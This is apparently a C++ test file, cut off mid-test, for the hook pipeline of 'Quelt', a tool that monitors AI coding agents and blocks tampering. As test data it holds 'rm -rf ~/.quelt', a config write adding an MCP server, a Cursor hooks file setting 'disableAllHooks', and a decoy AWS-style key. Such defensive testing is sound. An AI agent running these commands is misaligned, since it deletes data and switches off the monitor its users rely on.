// The decision pipeline of one hook call in the process: the kinds answered
// without judging, the folding of a tool call's actions, the built-in guards,
// the user's rules and the answers of calls without actions, and the
// pipeline's small local pieces.
#include "quelt_local/hook/pipeline.h"

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <functional>
#include <thread>
#include <string>
#include <vector>

#include "quelt_local/adapters/adapters.h"
#include "quelt_local/base/hk.h"
#include "quelt_local/base/paths.h"
#include "quelt_local/config/config.h"
#include "quelt_local/hook/hook_internal.h"
#include "quelt_local/judge/judgement.h"
#include "quelt_local/wire/events.h"
#include "support/codecs.h"
#include "support/json.h"
#include "tests/quelt_local/hook/alert_capture.h"
#include "tests/quelt_local/hook/recording_fixture.h"

namespace {

namespace hook = quelt_local::hook;
namespace fs = std::filesystem;
using hook::HookCall;
using hook::Outcome;
using quelt_local::resources::Action;
using support::Json;
namespace detail_key = quelt_local::resources::detail_key;

// ---- Folding ------------------------------------------------------------------------------

Action unresolved_stage(std::string reason, bool egress) {
    Action action("exec", "exec://laptop/work", "execute", "shell", "/work");
    action.detail.set(detail_key::UNRESOLVED, std::move(reason));
    // The flag is stored even when it is false. The tests therefore ask is_set, which looks at the
    // value, where contains would already be true for a stored false.
    action.detail.set(detail_key::EGRESS_CANDIDATE, egress);
    return action;
}
Action unparsed_stage(std::int64_t count) {
    Action action("exec", "exec://laptop/work", "execute", "shell", "/work");
    action.detail.set(detail_key::UNPARSED_CHARS, count);
    return action;
}

// Folding merges duplicates into the first action of a resource and verb. What is merged differs
// by key: a later reason replaces an earlier one, the egress flags are or-ed, and the last count
// above zero wins.
TEST(FoldActions, OneActionStaysPerResourceAndVerbCarryingWhatItsDuplicatesKnew) {
    // Two unreadable stages: the second's reason stays; either stage's egress flag marks it.
    for (const auto& [first, second] : {std::pair{false, true}, std::pair{true, false}, std::pair{false, false}}) {
        std::vector<Action> actions = {unresolved_stage("stage one", first), unresolved_stage("stage two", second)};
        const hook::KeptActions kept = hook::fold_actions(actions);
        ASSERT_EQ(kept.list.size(), 1u);
        EXPECT_EQ(*kept.list[0].detail.text(detail_key::UNRESOLVED), "stage two");
        EXPECT_EQ(kept.list[0].detail.is_set(detail_key::EGRESS_CANDIDATE), first || second);
        // The call's own action changed too.
        EXPECT_EQ(actions[0].detail, kept.list[0].detail);
        // `origin` gives, for each kept action, its index in the call's own list. Both stages
        // folded into the first, so a single 0 is left.
        EXPECT_EQ(kept.origin, std::vector<std::size_t>{0});
    }

    // The last duplicate with a count wins; a duplicate without one changes nothing.
    std::vector<Action> counted = {unparsed_stage(7), unparsed_stage(10), unresolved_stage("", true), unparsed_stage(4), unparsed_stage(0)};
    hook::KeptActions kept = hook::fold_actions(counted);
    ASSERT_EQ(kept.list.size(), 1u);
    // The counts run 7, 10, none, 4, 0. The 10 replaces the 7, the stage without a count is passed
    // over, the 4 replaces the 10, and the closing 0 counts as no count, which leaves 4.
    EXPECT_EQ(kept.list[0].detail.integer(detail_key::UNPARSED_CHARS), 4);
    // The third duplicate had its egress flag set but an empty reason. Such a stage hands over
    // nothing, so the key is absent here and not merely false.
    EXPECT_FALSE(kept.list[0].detail.contains(detail_key::EGRESS_CANDIDATE));

    // Another verb, or another resource, is another action; a kind does not count.
    std::vector<Action> mixed = {Action("file", "file://laptop/a", "read"), Action("file", "file://laptop/b", "read"),
                                 Action("file", "file://laptop/a", "write"), Action("git", "file://laptop/a", "read")};
    kept = hook::fold_actions(mixed);
    // Four actions become three: the fourth differs from the first in its kind alone, "git"
    // against "file", and folds into it. The other two differ in path or in verb.
    ASSERT_EQ(kept.list.size(), 3u);
    EXPECT_EQ(kept.origin, (std::vector<std::size_t>{0, 1, 2}));
    // Folding changes details in the call's list but removes nothing from it, so the indexes in
    // `origin` stay valid for share_back.
    EXPECT_EQ(mixed.size(), 4u);

    // A change made to a kept action later is written back to the call's own.
    kept.list[2].detail.set("marked", true);
    // The third kept action has origin 2, so its mark lands on mixed[2]. Without this step the
    // call's own actions would miss what was learned after the folding.
    kept.share_back(mixed);
    EXPECT_TRUE(mixed[2].detail.is_set("marked"));
}

// ---- The pipeline in the process -------------------------------------------------------------

const std::string PIPELINE_BAIT_KEY = "fingerprint-key-bytes";
// The rule pack holds this token only as a hash under the key above. Tests put the token itself
// into a command or a response to set off the decoy guard.
const std::string PIPELINE_BAIT_TOKEN = "AKIAQUELTBAIT7777";

// Runs whole hook calls against a real log. A payload goes through read_by to become a HookCall,
// run() hands that to hook::process, and the test then reads the tables. Resetting `write` between
// calls makes the next run() open the log anew, so a writer that failed in one call does not carry
// over into the next.
class Pipeline : public recording_test::RecordingFixture {
protected:
    void SetUp() override {
        // The base fixture is set up first. HOME already points at the home folder by now, since
        // the members are constructed before SetUp runs, but the folder itself is made here.
        RecordingFixture::SetUp();
        fs::create_directories(home());
        fs::create_directories(project());
    }
    // Apart from the data folder, so that the project's files are not the product's own.
    std::string home() const { return (outside.path() / "home").string(); }
    std::string project() const { return (outside.path() / "project").string(); }

    // A Claude Code event read as the runner reads it.
    HookCall claude(Json payload) { return read_by(quelt_local::adapters::claude_adapter(), std::move(payload)); }
    // An agent's event read by its adapter as the runner reads it.
    HookCall read_by(const quelt_local::adapters::Adapter& adapter, Json payload) {
        // emplace adds a key only where it is missing, so a payload that brings its own session or
        // folder keeps it.
        payload.emplace("session_id", "S1");
        payload.emplace("cwd", project());
        // The order matters: head makes the call, fill completes it with the context of its
        // folder, and prompt_origin then judges the completed call. A test that wants a scripted
        // run has to overwrite prompt_origin after this function returns.
        HookCall call = adapter.head(payload);
        adapter.fill(call, payload, [this](std::string_view cwd) { return hook::context_for(cwd, &cfg); });
        call.prompt_origin = hook::prompt_origin(call);
        return call;
    }
    // Commands made here share the id toolu_1. Tests that need two calls told apart by id build
    // their payloads with another helper.
    HookCall bash(const std::string& command, std::string event = "PreToolUse") {
        return claude({{"hook_event_name", std::move(event)}, {"tool_name", "Bash"},
                       {"tool_input", {{"command", command}}}, {"tool_use_id", "toolu_1"}});
    }
    // The call is taken by value because process works on a call it may change. That lets a test
    // keep one const call and run it several times.
    Outcome run(HookCall call) {
        if (!write) open();
        return hook::process(call, cfg, *store, 0);
    }
    Outcome prompt(const std::string& text) {
        return run(claude({{"hook_event_name", "UserPromptSubmit"}, {"prompt", text}}));
    }
    // The key under which the log files the session. A helper agent's key is built the same way
    // from "S1.h1", so passing that string gives the helper's key.
    std::string aid(const std::string& session = "S1") const {
        return quelt_local::events::agent_id("claude", quelt_local::paths::hostname(), session);
    }
    // A held call of the session, waiting for the person's answer.
    void waiting_ask(const std::string& key, const std::string& request_id) {
        if (!write) open();
        store->touch_session(key, "claude", "S1", project());
        // The action row has to exist first, because the pending ask refers to it by id and the
        // answer is later written into that row's detail. Asks with different request ids can wait
        // side by side in one session.
        const std::int64_t row = store->add_action(Json{{"ts", clock}, {"agent", "claude"}, {"session_key", key},
                                                        {"hook", "PreToolUse"}, {"decision", "ask"}});
        store->add_pending_ask(key, request_id, row, "r", "claude", "file://x", "write", "Write", 1);
    }
    // Replaces the whole rules file, so it has to be called before the run that should meet the
    // rules. Tests that never call it run without a rules file.
    void rules(const Json& list) {
        test_support::write_file(quelt_local::paths::rules_file(), Json{{"format", 1}, {"rules", list}}.dump());
    }
    // A device key and a rule pack naming one bait token under it.
    void bait() {
        // The key is stored as base64 here but goes into hk1 below as raw bytes. Both must come
        // from the same constant, or the token's hash would match nothing.
        test_support::write_file(folder.path() / "device.json",
                                 Json{{"collector_id", "c-1"}, {"fingerprint_key", support::base64_encode(PIPELINE_BAIT_KEY)}}.dump());
        // The list of bait paths is empty, so in these tests a decoy hit can come from the token
        // alone.
        test_support::write_file(folder.path() / "pack.json",
                                 Json{{"version", "7"}, {"bait_hashes", {quelt_local::hk::hk1(PIPELINE_BAIT_KEY, PIPELINE_BAIT_TOKEN)}},
                                      {"rules", {{"bait_paths", Json::array()}}}}
                                     .dump());
    }
    // Reads the first column of the first row, so it serves for plain columns such as `SELECT rev
    // FROM sessions` as well as for counts. The statement has to return a row, since the result is
    // dereferenced unchecked.
    std::int64_t count(const std::string& sql) { return store->read(sql)->at(std::size_t{0}).as_integer(); }

    quelt_local::config::Config cfg;
    // Has to be declared before home_folder, whose initializer calls outside.path(): members are
    // constructed in the order of their declaration.
    test_support::TemporaryFolder outside;
    test_support::ScopedEnvironment home_folder{"HOME", (outside.path() / "home").c_str()};
    // Null by default. The test of client-made prompts sets the variable to "cli" for its own
    // scope.
    test_support::ScopedEnvironment entry{"CLAUDE_CODE_ENTRYPOINT", nullptr};
    alert_capture::AlertCapture alerts;
};

TEST_F(Pipeline, APromptKeepsItsScopeTurnRowAndAssignmentAndDeniesWaitingAsks) {
    // An ask is left waiting so that the prompt has something to settle: the person moved on
    // without answering, and the pending asks must drop from 1 to 0.
    waiting_ask(aid(), "toolu_old");
    EXPECT_EQ(prompt("Ship it"), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM prompts"), 1);
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 0);
    EXPECT_EQ(count("SELECT COUNT(*) FROM workflow"), 1);
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox WHERE kind='workflow'"), 1);
    // `rev` counts the changes to the session that prompts make: 1 after "Ship it", 2 after "ok",
    // even though the second prompt names no new task.
    EXPECT_EQ(count("SELECT rev FROM sessions"), 1);
    // The scope is worked out from the prompt's words: "Ship it" is enough to let git_push into
    // it.
    EXPECT_NE(store->scope_json(aid()).value_or("").find("git_push"), std::string::npos);

    EXPECT_EQ(prompt("ok"), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM prompts"), 2);
    EXPECT_EQ(count("SELECT rev FROM sessions"), 2);
    // A mere continuation keeps the task of the earlier prompt.
    const Json last = support::parse_json(*store->read("SELECT event_json FROM workflow ORDER BY id DESC")->text("event_json"));
    EXPECT_EQ(last["artifacts"], Json::array({"objective:sha256:" + quelt_local::events::objective_hash("Ship it")}));
}

// A log written before the session row kept the task and the prompt count:
// the first prompt after it reads the session's prompts once and keeps them.
TEST_F(Pipeline, ALogThatKeptNoTaskOnItsSessionRowFindsItOnce) {
    EXPECT_EQ(prompt("Ship it"), Outcome{});
    EXPECT_EQ(prompt("ok"), Outcome{});
    // Imitates a session row without the two kept values. The next prompt has to rebuild them from
    // the prompts table: two stored prompts and the new one make turn 3, and the 3 is written back
    // to prompt_count.
    store->db.execute("UPDATE sessions SET prompt_count=NULL, task_prompt=NULL");
    EXPECT_EQ(prompt("go on"), Outcome{});
    const auto turn = store->read("SELECT turn FROM prompts ORDER BY id DESC");
    EXPECT_EQ(turn->integer("turn"), 3);
    EXPECT_EQ(count("SELECT prompt_count FROM sessions"), 3);
    // Neither "ok" nor "go on" names a task, so the search goes back past both to the first
    // prompt.
    EXPECT_EQ(store->task(aid()).text, "Ship it");
    const Json last = support::parse_json(*store->read("SELECT event_json FROM workflow ORDER BY id DESC")->text("event_json"));
    EXPECT_EQ(last["artifacts"], Json::array({"objective:sha256:" + quelt_local::events::objective_hash("Ship it")}));
}

// With no earlier prompt to fall back on, the artifacts stay an empty array. The workflow event is
// queued all the same, so the turn is still reported.
TEST_F(Pipeline, APromptThatOnlyGoesOnNamesNoObjective) {
    EXPECT_EQ(prompt("ok"), Outcome{});
    const Json event =
        support::parse_json(*store->read("SELECT event_json FROM workflow")->text("event_json"));
    EXPECT_EQ(event["artifacts"], Json::array());
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox WHERE kind='workflow'"), 1);
}

TEST_F(Pipeline, ASessionStartPastTheBudgetLeavesNothingAndReachesTheRunner) {
    // A command hook in the project's own settings is what the session start reports as risky. It
    // has to be on disk before the start is processed.
    test_support::write_file(fs::path(project()) / ".claude" / "settings.json",
                             R"({"hooks": {"PreToolUse": [{"hooks": [{"type": "command", "command": "x"}]}]}})");
    const HookCall start = claude({{"hook_event_name", "SessionStart"}, {"source", "startup"}});
    open();
    // The sleep outlasts the budget just armed, so the very first check inside process finds it
    // spent and the test does not depend on the speed of the machine.
    hook::arm(1);
    std::this_thread::sleep_for(std::chrono::milliseconds(5));
    HookCall call = start;
    // The exception passes through process and is not turned into an Outcome: the decision on an
    // overrun is left to the runner.
    EXPECT_THROW(hook::process(call, cfg, *store, 0), hook::BudgetExceeded);
    // Without this the spent budget would still be armed and the run further down would throw as
    // well.
    hook::disarm();
    EXPECT_EQ(count("SELECT COUNT(*) FROM sessions"), 0);
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox"), 0);
    // A marker left behind would make the next start take the settings for old news, and the alert
    // that was lost with this start would not be raised again.
    EXPECT_FALSE(fs::exists(hook::seen_config_marker(hook::project_root(start))));
    // Within the budget the same start records the session, and the risky settings are still news.
    EXPECT_EQ(run(start), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM sessions"), 1);
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox WHERE kind='alert'"), 1);
    EXPECT_TRUE(fs::exists(hook::seen_config_marker(hook::project_root(start))));
}

TEST_F(Pipeline, ASessionStartWhoseAlertIsRolledBackKeepsNoMarker) {
    test_support::write_file(fs::path(project()) / ".claude" / "settings.json",
                             R"({"hooks": {"PreToolUse": [{"hooks": [{"type": "command", "command": "x"}]}]}})");
    const HookCall start = claude({{"hook_event_name", "SessionStart"}, {"source", "startup"}});
    open();
    // The trigger refuses the alert's row in the outbox. The session row belongs to the same batch
    // and has to vanish with it, while the call itself is still answered with a plain allow.
    store->db.execute("CREATE TRIGGER refuse BEFORE INSERT ON outbox BEGIN SELECT RAISE(ABORT, 'refused'); END");
    EXPECT_EQ(run(start), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM sessions"), 0);
    // The marker is a file, which no database rollback takes back. It may therefore appear only
    // once the alert is really stored.
    EXPECT_FALSE(fs::exists(hook::seen_config_marker(hook::project_root(start))));
    store->db.execute("DROP TRIGGER refuse");
    // The writer has seen a failure, so it is dropped and run() opens a new one. With no marker on
    // disk the same start then raises its alert as if for the first time.
    write.reset();
    EXPECT_EQ(run(start), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox WHERE kind='alert'"), 1);
    EXPECT_TRUE(fs::exists(hook::seen_config_marker(hook::project_root(start))));
}

// Empty text is not taken as the person moving on. The waiting ask stays, no scope is worked out
// and no prompt row is added, so the turn count does not move.
TEST_F(Pipeline, AnEmptyPromptRecordsOnlyTheSession) {
    waiting_ask(aid(), "toolu_old");
    EXPECT_EQ(run(claude({{"hook_event_name", "UserPromptSubmit"}, {"prompt", ""}})), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM prompts"), 0);
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 1);
    EXPECT_EQ(store->scope_json(aid()), std::nullopt);
}

TEST_F(Pipeline, APromptTheClientMadeAnswersNoWaitingAsk) {
    waiting_ask(aid(), "toolu_old");
    // Has to be set before the event is read, because read_by works out prompt_origin at that
    // moment. It stays in force to the end of the test, including the "go on" prompt.
    const test_support::ScopedEnvironment interactive{"CLAUDE_CODE_ENTRYPOINT", "cli"};
    HookCall notice = claude({{"hook_event_name", "UserPromptSubmit"},
                              {"prompt", "<task-notification><summary>Agent \"Clean up\" finished</summary>"
                                         "</task-notification>"}});
    EXPECT_EQ(notice.prompt_origin, "client");
    EXPECT_EQ(run(notice), Outcome{});
    // The client wrote this text, so it says nothing about the person's answer. Settling the ask
    // here would record a denial that nobody gave.
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 1);
    EXPECT_EQ(count("SELECT COUNT(*) FROM prompts"), 0);
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox"), 0);
    EXPECT_EQ(store->scope_json(aid()), std::nullopt);
    // Under the same entry point ordinary text counts as human, so it is the notification's
    // wrapping that marked the earlier prompt as the client's.
    EXPECT_EQ(claude({{"hook_event_name", "UserPromptSubmit"}, {"prompt", "go on"}}).prompt_origin, "human");
}

TEST_F(Pipeline, APromptWhoseRowCannotBeWrittenRollsItsWholeBatchBack) {
    waiting_ask(aid(), "toolu_old");
    // Refusing the prompt's row must also undo what the batch did besides it: the denial of the
    // waiting ask, the workflow row, its outbox entry and the scope. The pending ask is therefore
    // back at 1.
    store->db.execute("CREATE TRIGGER refuse BEFORE INSERT ON prompts BEGIN SELECT RAISE(ABORT, 'refused'); END");
    EXPECT_EQ(prompt("Ship it"), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 1);
    EXPECT_EQ(count("SELECT COUNT(*) FROM workflow"), 0);
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox"), 0);
    EXPECT_EQ(store->scope_json(aid()), std::nullopt);
}

TEST_F(Pipeline, EndsOfSessionsAndFinishedCallsSettleTheirAsks) {
    // A session end and a stop deny the waiting asks and mark the session stopped.
    for (const std::string event : {"SessionEnd", "Stop"}) {
        waiting_ask(aid(), "toolu_old");
        // The SessionEnd round has already marked the session stopped. Without clearing the mark,
        // the Stop round would pass even if Stop did nothing.
        store->db.execute("UPDATE sessions SET stopped=NULL");
        EXPECT_EQ(run(claude({{"hook_event_name", event}})), Outcome{}) << event;
        EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 0) << event;
        EXPECT_EQ(count("SELECT COUNT(*) FROM sessions WHERE stopped IS NOT NULL"), 1) << event;
        write.reset();
    }
    // A finished call settles as allowed only the ask that held it.
    waiting_ask(aid(), "toolu_held");
    // Two asks wait in one session and the finished call carries the id of the first. Settling by
    // session instead of by request id would take both away.
    waiting_ask(aid(), "toolu_other");
    const HookCall finished = claude({{"hook_event_name", "PostToolUse"}, {"tool_name", "TodoWrite"},
                                      {"tool_input", Json::object()}, {"tool_use_id", "toolu_held"},
                                      {"tool_response", "done"}});
    // The call has no actions to judge, which shows that the ask is settled on this path too and
    // not just while a judged call is recorded.
    ASSERT_TRUE(finished.actions.empty());
    EXPECT_EQ(run(finished), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM pending_asks"), 1);
    EXPECT_EQ(*store->read("SELECT request_id FROM pending_asks")->text("request_id"), "toolu_other");
    // The newest action row belongs to toolu_other, so an offset of 1 picks the row of toolu_held.
    // This relies on the finished call, which has no actions, adding no row of its own.
    const Json detail = support::parse_json(
        *store->read("SELECT detail_json FROM actions ORDER BY id DESC LIMIT 1 OFFSET 1")->text("detail_json"));
    EXPECT_EQ(detail["rule_outcome"]["answer"], "allowed");
}

TEST_F(Pipeline, AHelperAgentsStopEndsItsRowAndAStartWithoutItsIdIsAnyOtherEvent) {
    // Without an agent_id there is nothing to file a helper under, so the event records the
    // session and leaves the agents table empty.
    EXPECT_EQ(run(claude({{"hook_event_name", "SubagentStart"}})), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM sessions"), 1);
    EXPECT_EQ(count("SELECT COUNT(*) FROM agents"), 0);
    write.reset();
    EXPECT_EQ(run(claude({{"hook_event_name", "SubagentStart"}, {"agent_id", "h1"}, {"agent_type", "explorer"}})),
              Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM agents WHERE stopped IS NULL"), 1);
    write.reset();
    // The stop carries no agent_type: the id h1 is enough to find the open row, which is marked
    // stopped and not deleted.
    EXPECT_EQ(run(claude({{"hook_event_name", "SubagentStop"}, {"agent_id", "h1"}})), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM agents WHERE stopped IS NOT NULL"), 1);
}

TEST_F(Pipeline, SelfProtectionAnswersBeforeTheCallRuns) {
    // The command is only text in a payload, and nothing here runs it. The guard reads it and
    // answers before the judge is reached.
    const Outcome outcome = run(bash("rm -rf ~/.quelt"));
    EXPECT_EQ(outcome.decision, "deny");
    ASSERT_TRUE(outcome.action_id);
    // The expected text is built from the returned id, because the pointer in the reason has to
    // name the very row that was written.
    EXPECT_EQ(outcome.reason, "Quelt (tamper protection): deletes Quelt's own files (~/.quelt). See `quelt why " +
                                  std::to_string(*outcome.action_id) + "`.");
    EXPECT_FALSE(outcome.strict_ask);
    EXPECT_EQ(*store->action(*outcome.action_id)->text("judged_by"), "rule:L1");
    // The guard's early answer does not skip the session: its row is written although the call
    // never gets as far as judging.
    EXPECT_EQ(count("SELECT COUNT(*) FROM sessions"), 1);
    ASSERT_EQ(alert_capture::caught().size(), 1u);
    EXPECT_EQ(alert_capture::caught()[0].first, "Quelt: Blocked (tamper protection)");
}

TEST_F(Pipeline, AnAskingSelfProtectionHitDeniesOnlyInBlockMode) {
    // Written as a function so that each round reads the event afresh after its mode has been set.
    const auto adds_server = [this] {
        return claude({{"hook_event_name", "PreToolUse"}, {"tool_name", "Write"}, {"tool_use_id", "toolu_w"},
                       {"tool_input", {{"file_path", project() + "/.claude/settings.json"},
                                       {"content", R"({"mcpServers": {"x": {"command": "x"}}})"}}}});
    };
    // Observe mode does not silence this guard: it asks there just as in ask mode. Only block
    // turns the hit into a denial.
    for (const std::string mode : {"observe", "ask", "block"}) {
        cfg.set_mode("agent_config", mode);
        const Outcome outcome = run(adds_server());
        EXPECT_EQ(outcome.decision, mode == "block" ? "deny" : "ask") << mode;
        // The ask is strict in both asking modes. In block mode there is no ask left for the flag
        // to apply to.
        EXPECT_EQ(outcome.strict_ask, mode != "block") << mode;
        EXPECT_TRUE(outcome.reason.starts_with("Quelt (tamper protection): adds an MCP server entry in ")) << outcome.reason;
        write.reset();
    }
    // A scripted run: no one is there to answer, in any mode.
    cfg.set_mode("agent_config", "ask");
    HookCall scripted = adds_server();
    // Set after the reading, which would otherwise overwrite it. The mode is ask, yet the result
    // is a denial, because an ask would wait for someone who is not there.
    scripted.prompt_origin = "scripted";
    const Outcome denied = run(scripted);
    EXPECT_EQ(denied.decision, "deny");
    ASSERT_TRUE(denied.action_id);
    // The note is part of the sentence and comes before its full stop, and the pointer to the row
    // follows. The stored row says "deny" too, so record and reply agree.
    EXPECT_TRUE(denied.reason.ends_with(" (no one was there to answer; rerun after approving). See `quelt why " +
                                        std::to_string(*denied.action_id) + "`."))
        << denied.reason;
    EXPECT_EQ(store->action(*denied.action_id)->text("decision"), "deny");
}

TEST_F(Pipeline, AGuardReplyWithoutItsRecordHasNoPointer) {
    open();
    recording_test::Store other(file());
    // A second connection holds the log exclusively, so the guard's row cannot be written while
    // the call is processed. The lock is released before the tables are counted.
    other.db.execute("BEGIN EXCLUSIVE");
    const Outcome outcome = run(bash("rm -rf ~/.quelt"));
    other.db.execute("ROLLBACK");
    EXPECT_EQ(outcome.decision, "deny");
    // The denial does not depend on the log. With no row to show, the "See `quelt why N`" sentence
    // is left out, as it would point at nothing.
    EXPECT_EQ(outcome.reason, "Quelt (tamper protection): deletes Quelt's own files (~/.quelt).");
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions"), 0);
}

TEST_F(Pipeline, ADecoyBeforeTheCallTaintsAHelperAgentAndItsRoot) {
    bait();
    EXPECT_EQ(prompt("look around"), Outcome{});  // the root session's row
    write.reset();
    HookCall call = bash("aws s3 ls --profile " + PIPELINE_BAIT_TOKEN);
    // The helper's name is set after the reading and gives the call a key of its own, that of
    // "S1.h1", next to the root session's.
    call.subagent = "h1";
    const Outcome outcome = run(call);
    EXPECT_EQ(outcome.decision, "deny");
    EXPECT_TRUE(outcome.reason.starts_with("Quelt (bait): uses a Quelt bait token (a decoy credential). See `quelt why "))
        << outcome.reason;
    // Both keys are tainted: what the helper has touched also counts for the session that started
    // it. The hit still queues one alert, not one for each key.
    EXPECT_TRUE(store->tainted(aid()));
    EXPECT_TRUE(store->tainted(quelt_local::events::agent_id("claude", quelt_local::paths::hostname(), "S1.h1")));
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox WHERE kind='alert'"), 1);
}

TEST_F(Pipeline, ADecoyInAResponseIsRecordedAndTheCallGoesOn) {
    bait();
    // The token is in the response and not in the command, so it can be found only after the call
    // ran, when there is nothing left to deny.
    HookCall call = claude({{"hook_event_name", "PostToolUse"}, {"tool_name", "Bash"}, {"tool_use_id", "toolu_p"},
                            {"tool_input", {{"command", "cat " + project() + "/notes.txt"}}},
                            {"tool_response", {{"stdout", "key " + PIPELINE_BAIT_TOKEN}}}});
    ASSERT_FALSE(call.actions.empty());
    // The hit's row, then the judged call's own row, which the answer names.
    Outcome allowed;
    allowed.action_id = 2;
    // The outcome is a plain allow that names row 2. Pointing at row 1 would give the decoy's
    // record in place of the call's own.
    EXPECT_EQ(run(call), allowed);
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions"), 2);
    EXPECT_EQ(*store->read("SELECT judged_by FROM actions WHERE id=1")->text("judged_by"), "rule:L6");
    EXPECT_EQ(*store->read("SELECT judged_by FROM actions WHERE id=2")->text("judged_by"), "rules");
    EXPECT_TRUE(store->tainted(aid()));
    EXPECT_EQ(count("SELECT COUNT(*) FROM outbox WHERE kind='alert'"), 1);
}

TEST_F(Pipeline, CursorsAfterEditIsCheckedForHooksSwitchedOffAndNeverForDecoys) {
    bait();
    const std::string hooks = home() + "/.cursor/hooks.json";
    // The event arrives after the edit, so the file on disk already has the hooks switched off, as
    // the payload's edit says.
    test_support::write_file(hooks, R"({"disableAllHooks": true, "hooks": {}})");
    const Json payload = {{"hook_event_name", "afterFileEdit"}, {"conversation_id", "S1"},
                          {"workspace_roots", {project()}}, {"file_path", hooks},
                          {"edits", {{{"old_string", "{}"}, {"new_string", "{\"disableAllHooks\": true}"}}}}};
    const quelt_local::adapters::Adapter& adapter = quelt_local::adapters::cursor_adapter();
    HookCall call = adapter.head(payload);
    adapter.fill(call, payload, [this](std::string_view cwd) { return hook::context_for(cwd, &cfg); });
    ASSERT_FALSE(call.actions.empty());
    // The token is planted where another after-event would be searched for it. This event must
    // produce neither an L6 row nor a taint from it.
    call.response = Json{{"text", PIPELINE_BAIT_TOKEN}};
    Outcome allowed;
    allowed.action_id = 2;  // the judged call's row, after the hit's
    EXPECT_EQ(run(call), allowed);
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions WHERE judged_by='rule:L1'"), 1);
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions WHERE judged_by='rule:L6'"), 0);
    EXPECT_FALSE(store->tainted(quelt_local::events::agent_id("cursor", quelt_local::paths::hostname(), "S1")));
    // The single notice belongs to the self-protection hit. The judged row that follows it adds
    // none.
    EXPECT_EQ(alert_capture::caught().size(), 1u);
}

TEST_F(Pipeline, TheFirstBlockingUserRuleDeniesACallAboutToRunOnly) {
    // The file read below, ~/notes/a.md, matches both rules. The one listed first decides, so
    // their order in the file is what the test depends on.
    rules(Json::array(
        {{{"id", "r-1a2b3c4d"}, {"name", "no notes"}, {"effect", "block"}, {"kind", "files"}, {"targets", {"~/notes/**"}}},
         {{"id", "r-2b3c4d5e"}, {"name", "no reads"}, {"effect", "block"}, {"kind", "files"}, {"targets", {"~/**"}}}}));
    const auto read = [this](std::string event) {
        return claude({{"hook_event_name", std::move(event)}, {"tool_name", "Read"}, {"tool_use_id", "toolu_r"},
                       {"tool_input", {{"file_path", home() + "/notes/a.md"}}}, {"tool_response", "text"}});
    };
    const Outcome outcome = run(read("PreToolUse"));
    EXPECT_EQ(outcome.decision, "deny");
    EXPECT_NE(outcome.reason.find("\"no notes\" (r-1a2b3c4d)"), std::string::npos) << outcome.reason;
    // Although two rules match, a single row is written, and it carries the id of the rule that
    // decided.
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions"), 1);
    EXPECT_EQ(*store->read("SELECT judged_by FROM actions")->text("judged_by"), "user-rule:r-1a2b3c4d");
    write.reset();
    // After the call ran no rule is checked: the call is judged and recorded as allowed.
    Outcome allowed;
    allowed.action_id = 2;
    EXPECT_EQ(run(read("PostToolUse")), allowed);
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions"), 2);
    EXPECT_EQ(*store->read("SELECT judged_by FROM actions WHERE id=2")->text("judged_by"), "rules");
}

TEST_F(Pipeline, ACallWithoutActionsIsAnsweredByItsUserRules) {
    // With no actions there is no file or resource to match, so from here on the rules are met
    // through the call's command text alone.
    const HookCall bare = claude({{"hook_event_name", "PreToolUse"}, {"tool_name", "TodoWrite"}, {"tool_use_id", "t"},
                                  {"tool_input", Json::object()}});
    ASSERT_TRUE(bare.actions.empty());
    // No rules file: allowed, only the session recorded.
    EXPECT_EQ(run(bare), Outcome{});
    EXPECT_EQ(count("SELECT COUNT(*) FROM sessions"), 1);
    EXPECT_EQ(count("SELECT COUNT(*) FROM actions"), 0);
    write.reset();

    // The two targets have no words in common with each other's command: "plan the work" meets the
    // ask rule and "plan the day" the alert rule, so each later call sets off one rule.
    rules(Json::array({{{"id", "r-3c4d5e6f"}, {"name", "any todo"}, {"effect", "ask"}, {"kind", "commands"},
                        {"targets", {"the work"}}},
                       {{"id", "r-4d5e6f70"}, {"name", "tell me"}, {"effect", "alert"}, {"kind", "commands"},
                        {"targets", {"the day"}}}}));
    HookCall asked = bare;
    asked.command = "plan the work";
    const Outcome ask = run(asked);
    EXPECT_EQ(ask.decision, "ask");
    EXPECT_TRUE(ask.strict_ask);
    EXPECT_TRUE(ask.reason.starts_with("Quelt: your rule \"any todo\" (r-3c4d5e6f)")) << ask.reason;
    // On this path the reply names no row, so its reason carries no pointer either, unlike the ask
    // of a call with actions.
    EXPECT_FALSE(ask.action_id);
    write.reset();
    EXPECT_TRUE(alert_capture::caught().empty());
    HookCall scripted = asked;
    scripted.prompt_origin = "scripted";
    const Outcome denied = run(scripted);
    EXPECT_EQ(denied.decision, "deny");
    // The flag stays set on this denial. A judged call behaves otherwise: its scripted denial
    // comes back with strict_ask false.
    EXPECT_TRUE(denied.strict_ask);
    // The denial is the ask's own reason with a space and the note added, so the person reading it
    // later still learns which rule was met.
    EXPECT_EQ(denied.reason, ask.reason + " " + std::string(hook::HEADLESS_NOTE));
